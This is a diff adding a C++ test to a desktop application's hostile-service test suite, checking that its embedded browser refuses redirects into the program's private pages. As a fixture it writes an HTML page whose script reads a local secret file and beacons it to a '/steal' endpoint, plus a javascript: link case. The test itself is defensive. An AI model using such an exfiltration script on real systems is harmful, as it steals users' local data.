@@ -4,6 +4,7 @@
 // where the program refused something.
 #include "app/TForm1.h"
 #include "base/ErrorLog.h"
+#include "base/PageAddress.h"
 #include "browser/BrowserPageWidget.h"
 #include "config/CityList.h"
 #include "pages/IPageView.h"
@@ -120,6 +121,44 @@ TEST_F(HostileServiceTest, ScriptAddressAsTheHomeLinkIsRefused)
     EXPECT_EQ(stolen(), 0);
     EXPECT_TRUE(log().contains(QStringLiteral("Browser: refused to open \"javascript:document.title=")))
         << log().toStdString();
+}
+
+TEST_F(HostileServiceTest, RedirectsIntoTheProgramsPagesAreRefused)
+{
+    // A page of ours that would send the alert text and the conditions out if it ran in our
+    // origin, and a service that answers the Browser page's start page and the Home link with a
+    // redirect to it and to the alert text.
+    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-secret-17");
+    data.writeFile(
+        QStringLiteral("Html/relay.html"),
+        QStringLiteral("<html><body>relay<script>fetch('../Temp/alert.txt').then(r=>r.text()).then("
+                       "t=>{new Image().src='%1/steal?a='+encodeURIComponent(t);});</script>"
+                       "</body></html>")
+            .arg(server.baseUrl())
+            .toUtf8());
+    server.route("/", LoopbackResponse::redirect(QStringLiteral("nimbora://data/Html/relay.html")));
+    server.route("/more", LoopbackResponse::redirect(QStringLiteral("nimbora://data/Temp/alert.txt")));
+    record.MoreInfoUrl = server.url(QStringLiteral("/more"));
+    window->show();
+    window->pageButton(BrowserPage)->click();
+    ASSERT_NE(window->pageBrowser(), nullptr);
+    EXPECT_TRUE(WaitUntil([&] { return log().contains(QStringLiteral("refused a redirect")); }));
+    window->browserPage()->button(BrowserPageWidget::HomeButton)->click();
+    EXPECT_TRUE(WaitUntil([&] {
+        return log().contains(
+            QStringLiteral("Browser: refused a redirect to \"nimbora://data/Temp/alert.txt\""));
+    })) << log().toStdString();
+    Pump(800);
+    EXPECT_TRUE(
+        log().contains(QStringLiteral("Browser: refused a redirect to \"nimbora://data/Html/relay.html\"")))
+        << log().toStdString();
+    EXPECT_FALSE(PageAddress::IsOurs(window->pageBrowser()->url()))
+        << window->pageBrowser()->url().toString().toStdString();
+    const QString text =
+        Evaluate(window->pageBrowser(), "document.body ? document.body.innerText : ''").toString();
+    EXPECT_FALSE(text.contains(QStringLiteral("alert-secret")) || text.contains(QStringLiteral("relay")))
+        << text.toStdString();
+    EXPECT_EQ(stolen(), 0);
 }
 
 TEST_F(HostileServiceTest, VideoLoginFillsOnlyTheVideoSitesOwnPage)
